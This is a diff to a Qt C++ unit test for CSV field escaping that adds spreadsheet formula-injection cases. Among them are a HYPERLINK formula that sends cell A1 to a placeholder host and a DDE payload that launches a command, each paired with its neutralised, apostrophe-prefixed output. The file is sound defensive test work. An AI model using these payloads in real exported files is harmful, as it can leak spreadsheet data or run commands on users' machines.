@@ -9,8 +9,10 @@ class tst_CsvField : public QObject
     Q_OBJECT
 
 private Q_SLOTS:
-    // A field is quoted exactly when a reader would otherwise split it or
-    // misread a quote; quotes inside are doubled.
+    // A field is quoted exactly when a reader would otherwise split it,
+    // misread a quote or run it as a formula; quotes inside are doubled. A
+    // text a spreadsheet would run is written as text; numbers and the
+    // placeholder for no reading stay as they are.
     void field_data();
     void field();
 };
@@ -30,6 +32,23 @@ void tst_CsvField::field_data()
     QTest::newRow("semicolon and tab") << "a;b\tc" << "a;b\tc";
     QTest::newRow("non-Latin text") << QString::fromUtf8("Überlast, Phase\xc2\xa0" "A")
                                     << QString::fromUtf8("\"Überlast, Phase\xc2\xa0" "A\"");
+    QTest::newRow("formula") << "=HYPERLINK(\"http://x/?\"&A1,\"Open\")"
+                             << "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"Open\"\")\"";
+    QTest::newRow("at sign") << "@SUM(1+1)*cmd|' /C calc'!A0" << "\"'@SUM(1+1)*cmd|' /C calc'!A0\"";
+    QTest::newRow("plus") << "+1+1" << "\"'+1+1\"";
+    QTest::newRow("minus") << "-2+3" << "\"'-2+3\"";
+    QTest::newRow("tab first") << "\t=1+1" << "\"'\t=1+1\"";
+    QTest::newRow("carriage return first") << "\r=1+1" << "\"'\r=1+1\"";
+    QTest::newRow("blanks before a formula") << "  =1+1" << "\"'  =1+1\"";
+    QTest::newRow("full-width equals") << QString::fromUtf8("\xef\xbc\x9d" "1+1")
+                                       << QString::fromUtf8("\"'\xef\xbc\x9d" "1+1\"");
+    QTest::newRow("sign inside") << "PBM 1 = A" << "PBM 1 = A";
+    QTest::newRow("negative number") << "-12.5" << "-12.5";
+    QTest::newRow("signed number") << "+3" << "+3";
+    QTest::newRow("exponent") << "-1.5e-3" << "-1.5e-3";
+    QTest::newRow("percent") << "-40%" << "-40%";
+    QTest::newRow("no reading") << "---" << "---";
+    QTest::newRow("minus and text") << "-A side" << "\"'-A side\"";
 }
 
 void tst_CsvField::field()
